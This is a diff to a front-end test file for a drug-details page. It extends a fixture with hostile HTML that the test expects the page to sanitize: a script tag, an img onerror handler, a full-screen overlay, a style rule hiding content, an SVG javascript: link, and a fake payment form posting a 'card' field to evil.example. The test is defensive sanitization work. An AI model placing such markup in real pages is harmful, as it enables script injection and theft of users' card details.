@@ -30,7 +30,10 @@ const drugInfo: PidDetails = {
   interactions: {
     alcohol: {
       description:
-        '<p>Avoid <strong>alcohol</strong>.</p><script>window.ran = 1</script><img src="x" onerror="window.ran = 2">',
+        '<p style="position:fixed;inset:0">Avoid <strong>alcohol</strong>.</p><script>window.ran = 1</script>' +
+        '<img src="x" onerror="window.ran = 2"><style>ion-content{display:none}</style>' +
+        '<form action="https://evil.example"><input name="card"><button>Pay</button></form>' +
+        '<svg><a href="javascript:alert(1)"><text>tap</text></a></svg>',
     },
     food: { description: 'With or without food.' },
   },
@@ -134,7 +137,7 @@ describe('PdetailsPage', () => {
     expect(el.querySelectorAll('.ingredient').length).toBe(0);
   });
 
-  it('shows the short description in words without its tags, and the advice as formatted text without active content', async () => {
+  it('shows the short description in words without its tags, and the advice as formatted text without active content, styles or fields', async () => {
     const el = await open({ selectedProduct: entry });
     flush(skuCalls[0].answer, record);
     expect(pidCalls.map((c) => c.pid)).toEqual(['P-77']);
@@ -149,6 +152,8 @@ describe('PdetailsPage', () => {
     expect(advice.querySelector('script')).toBeNull();
     expect(advice.querySelector('img')?.hasAttribute('onerror') ?? false).toBe(false);
     expect(advice.innerHTML).not.toMatch(/onerror|script|window\.ran/);
+    expect(advice.innerHTML).not.toMatch(/style|display|form|input|card|button|svg|javascript/i);
+    expect(advice.querySelector('p')?.textContent).toBe('Avoid alcohol.');
   });
 
   it('one composition choice serves every ingredient', async () => {
